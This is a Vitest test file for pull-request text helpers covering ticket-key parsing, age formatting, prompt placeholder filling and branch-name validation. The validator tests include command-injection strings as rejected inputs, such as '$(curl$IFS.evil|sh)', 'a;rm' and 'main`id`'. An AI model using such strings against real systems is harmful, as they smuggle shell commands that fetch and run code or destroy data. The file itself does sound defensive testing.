import { describe, expect, it } from 'vitest';
import {
  countdownText,
  fillPrPromptPlaceholders,
  findCodebaseForRepo,
  formatPrAge,
  isPlainBranchName,
  promptValueProblem,
  prTicketKey,
  ticketKeyFromText,
} from './prText.js';

describe('ticket keys', () => {
  it.each([
    ['ABC-123: Fix login', 'ABC-123'],
    ['feature/ABC-123', 'ABC-123'],
    ['issue/ABC-123-fix-login', null],
    ['fixABC-12 here', 'ABC-12'],
    ['A-1', null],
    ['A1-1', 'A1-1'],
    ['KES-12X', null],
    ['no key', null],
    ['', null],
  ])('%j gives %j', (text, key) => expect(ticketKeyFromText(text)).toBe(key));

  it('tries the branch before the title', () => {
    expect(prTicketKey({ sourceBranch: 'issue/ABC-123-fix', title: 'ABC-123: Fix' })).toBe('ABC-123');
    expect(prTicketKey({ sourceBranch: 'KES-9', title: 'ABC-123: Fix' })).toBe('KES-9');
  });
});

describe('findCodebaseForRepo', () => {
  const codebases = [
    { label: 'Old', path: '/src/web-app-old' },
    { label: 'Web', path: '/src/Web-App' },
    { label: 'web-app', path: '/src/other' },
  ];
  it.each([
    ['web-app', 'Web'],
    ['WEB-APP-OLD', 'Old'],
    ['other', 'web-app'],
    ['nothing', undefined],
    ['', undefined],
  ])('%j finds %j', (repoName, label) => {
    expect(findCodebaseForRepo({ repoName }, codebases)?.label).toBe(label);
  });

  it('falls back to a label', () => {
    expect(findCodebaseForRepo({ repoName: 'API' }, [{ label: 'api', path: '/x/server' }])?.path).toBe('/x/server');
  });
});

describe('formatPrAge', () => {
  const now = Date.parse('2026-06-01T12:00:00Z');
  const ago = (ms: number) => new Date(now - ms).toISOString();
  const min = 60_000;
  const day = 24 * 60 * min;
  it.each([
    [undefined, ''],
    ['not a time', ''],
    [ago(30_000), 'just now'],
    [ago(59 * min), '59m ago'],
    [ago(60 * min), '1h ago'],
    [ago(23 * 60 * min + 59 * min), '23h ago'],
    [ago(29 * day), '29d ago'],
    [ago(30 * day), '1mo ago'],
    [ago(359 * day), '11mo ago'],
    [ago(360 * day), '1y ago'],
    [ago(800 * day), '2y ago'],
  ])('%j reads %j', (iso, text) => expect(formatPrAge(iso, now)).toBe(text));
});

describe('countdownText', () => {
  it.each([
    [null, ''],
    [61_000, 'next auto-check in 2m'],
    [60_000, 'next auto-check in 1m'],
    [59_000, 'next auto-check in 59s'],
    [58_200, 'next auto-check in 59s'],
    [-5_000, 'next auto-check in 0s'],
  ])('%j ms away reads %j', (away, text) => expect(countdownText(away === null ? null : 1000 + away, 1000)).toBe(text));
});

describe('fix prompts', () => {
  const pr = { sourceBranch: 'feat/KES-1', destBranch: 'main', repoFullName: 'acme/app' };

  it('fills single-brace markers only, and takes names literally', () => {
    const text = 'git checkout {sourceBranch} onto {destBranch} in {repoFullName}; keep {{topic}} and {{sourceBranch}}';
    expect(fillPrPromptPlaceholders(text, pr)).toBe(
      'git checkout feat/KES-1 onto main in acme/app; keep {{topic}} and {{sourceBranch}}',
    );
    expect(fillPrPromptPlaceholders('{sourceBranch}', { ...pr, sourceBranch: "$&-$'" })).toBe("$&-$'");
  });

  it.each([
    ['feat/KES-1', true],
    ['release/2.0+hotfix', true],
    ['user@x/fix', true],
    ['-delete', false],
    ['$(curl$IFS.evil|sh)', false],
    ['a;rm', false],
    ['a b', false],
    ['a..b', false],
    ['a/.hidden', false],
    ['x.lock', false],
    ['a//b', false],
    ['a@{1}', false],
    ['', false],
  ])('branch %j is plain: %s', (name, plain) => expect(isPlainBranchName(name)).toBe(plain));

  it('checks only the names the prompt carries', () => {
    const bad = { ...pr, destBranch: 'main`id`' };
    expect(promptValueProblem('rebase on {destBranch}', bad)).toBe(
      'the destination branch "main`id`" is not a plain name',
    );
    expect(promptValueProblem('fix {sourceBranch}', bad)).toBeNull();
    expect(promptValueProblem('{repoFullName}', { ...pr, repoFullName: 'acme/../x' })).toMatch(/repository name/);
  });
});
